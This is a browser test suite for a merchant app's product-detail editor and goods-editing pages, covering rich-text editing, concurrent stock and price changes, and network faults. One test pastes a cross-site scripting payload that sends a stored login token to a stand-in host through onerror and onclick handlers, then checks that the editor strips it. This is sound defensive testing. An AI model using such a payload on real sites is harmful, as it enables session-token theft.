import { expect, test } from 'vitest'
import { takesTaps } from '../scripts/phone.ts'
import { setFault } from '../server/faults.ts'
import { products } from '../server/data/products.ts'
import { openPhone } from './browser.ts'

test('an article reads as it was written, and can be written on', async () => {
  const owner = await openPhone({ as: '周德海' })
  const { page } = owner
  const goods = products.find(({ id }) => id === 2103)!
  goods.good_details = '<p>沙地种的</p><table><tbody><tr><td>净重</td></tr></tbody></table>'
  const write = async (text: string, ...tools: string[]) => {
    await page.getByRole('textbox', { name: '商品详情' }).focus()
    await page.keyboard.press('Control+End')
    for (const name of tools) await page.getByRole('button', { name, exact: true }).tap()
    await page.keyboard.type(text)
  }
  await owner.open('pages/appmerchant/index/pdm/index_pdm')
  await owner.open('pages/appmerchant/index/pdm/alter-sort', { id: goods.id })
  await owner.sees('净重')
  // Whoever has only looked at it leaves without a question.
  await owner.tap('返回')
  await owner.isAt('pages/appmerchant/index/pdm/index_pdm')
  await owner.open('pages/appmerchant/index/pdm/alter-sort', { id: goods.id })
  await write('\n大', '加粗', '大字', '字体', '字距', '文字颜色')
  await write('\n远', '清除格式', '行距', '段前距', '段后距', '增加缩进', '从右到左')
  await owner.tap('确认修改')
  await owner.sees('修改成功')
  const written = goods.good_details
  await owner.settles()
  await write('。')
  await owner.tap('确认修改')
  await expect.poll(() => goods.good_details).toBe(written.replace('远', '远。'))

  const buyer = await openPhone({ as: '林小满' })
  await buyer.open('pages/merchant/commodity/commodity', { id: goods.id })
  await buyer.sees('净重')
  expect(await buyer.page.locator('.rich').first().innerHTML()).toBe(goods.good_details)
})

test('a table from any web page does no harm when it is pasted, and its links lead nowhere', async () => {
  const owner = await openPhone({ as: '周德海' })
  await owner.open('pages/appmerchant/index/pdm/pdm_pub')
  const article = owner.page.getByRole('textbox', { name: '商品详情' })
  await article.evaluate((box) => {
    const clipboardData = new DataTransfer()
    const harm = 'fetch(`https://a.town/?${localStorage.token_mobile}`)'
    const cell = `<a href="https://a.town/">产地</a><img src="data:," onerror="${harm}"><form action="https://a.town/"><button>看</button></form>`
    clipboardData.setData('text/html', `<table onclick="${harm}"><tbody><tr><td>${cell}</td></tr></tbody></table>`)
    box.dispatchEvent(new ClipboardEvent('paste', { clipboardData, bubbles: true, cancelable: true }))
  })
  const cell = article.locator('td')
  expect(await cell.innerHTML()).toBe('<a href="https://a.town/">产地</a><img src="data:,">看')
  await cell.getByText('产地').tap()
  await owner.isAt('pages/appmerchant/index/pdm/pdm_pub')
  expect(await article.locator('table').evaluate((table) => table.getAttributeNames())).not.toContain('onclick')
  // The browser names each handler that it finds before the table is clean, where none can run.
  owner.errors.length = 0
})

test('a keyboard writes several words and lines into an article', async () => {
  const owner = await openPhone({ as: '周德海' })
  const userAgent = 'Mozilla/5.0 (Linux; Android 14) AppleWebKit/537.36 (KHTML, like Gecko) Chrome/126.0.0.0 Mobile'
  await owner.devtools.send('Emulation.setUserAgentOverride', { userAgent })
  await owner.open('pages/appmerchant/index/pdm/pdm_pub')
  const article = owner.page.getByRole('textbox', { name: '商品详情' })
  await article.focus()
  await owner.page.keyboard.type('new rice\nfrom sandy soil')
  await expect.poll(() => article.locator('p').allInnerTexts()).toEqual(['new rice', 'from sandy soil'])
  // It is much work, though nothing else is filled in.
  await owner.tap('返回')
  await owner.sees('填好的内容还没有提交，要离开吗？')
})

test('a saved goods that can’t be read anew stands in the form as it was typed', async () => {
  const owner = await openPhone({ as: '周德海' })
  await owner.open('pages/appmerchant/index/pdm/alter-sort', { id: 2101 })
  await owner.type('产品名称', '新米')
  setFault({ path: '/api/good/getGoodFind', drop: true })
  await owner.tap('确认修改')
  await owner.sees('修改成功')
  expect(await owner.page.getByLabel('产品名称').inputValue()).toBe('新米')
  expect(products.find(({ id }) => id === 2101)!.good_name).toBe('新米')
  owner.errors.length = 0
})

test('who changes a price takes back neither what was sold meanwhile nor what a colleague has done', async () => {
  const owner = await openPhone({ as: '周德海' })
  const goods = products.find(({ id }) => id === 2101)!
  const meanwhile = (good_stock: number, good_shelves_status: number) =>
    Object.assign(goods, { good_stock, good_shelves_status })
  meanwhile(6, 1)
  await owner.open('pages/appmerchant/index/pdm/pdm_pub1', { id: goods.id })
  await owner.type('商品价格', '21.5')
  setFault({ path: '/api/good/getGoodFind', lose: true })
  await owner.tap('确认修改')
  await owner.sees('网络不太好，请稍后再试')
  owner.errors.length = 0
  setFault({ path: '/api/good/getGoodFind' })
  meanwhile(3, 2)
  await owner.tap('确认修改')
  await owner.sees('修改成功')
  expect(goods).toMatchObject({ good_price: 21.5, good_stock: 3, good_shelves_status: 2 })

  await owner.open('pages/appmerchant/index/pdm/alter-sort', { id: goods.id })
  await owner.type('产品价格', '22')
  meanwhile(1, 2)
  await owner.tap('确认修改')
  await expect.poll(() => goods).toMatchObject({ good_price: 22, good_stock: 1 })
})

test.each([
  ['pdm_pub1', '商品库存'],
  ['alter-sort', /^库存/],
] as const)('on %s, what got no answer can be taken back', async (page, field) => {
  const owner = await openPhone({ as: '周德海' })
  const goods = products.find(({ id }) => id === 2101)!
  goods.good_stock = 6
  await owner.open(`pages/appmerchant/index/pdm/${page}`, { id: goods.id })
  await owner.type(field, '60')
  setFault({ path: '/api/good/GoodEditor', drop: true, times: 1 })
  await owner.tap('确认修改')
  await owner.sees('网络不太好，可能已经办好了')
  expect(Number(goods.good_stock)).toBe(60)
  owner.errors.length = 0
  await owner.type(field, '6')
  await owner.tap('确认修改')
  await expect.poll(() => Number(goods.good_stock)).toBe(6)
})

test('the filters above the goods can be tapped however far one has scrolled', async () => {
  const owner = await openPhone({ as: '周德海' })
  await owner.open('pages/appmerchant/index/pdm/index_pdm')
  await owner.sees('五谷礼盒')
  await owner.page.locator('.scroller').evaluate((page) => page.scrollTo(0, 900))
  const filter = owner.page.getByRole('tab', { name: '已下架' })
  const { x, y } = (await filter.boundingBox())!
  await owner.page.waitForFunction(takesTaps)
  await owner.page.touchscreen.tap(x + 9, y + 9)
  await owner.misses('五谷礼盒')
})
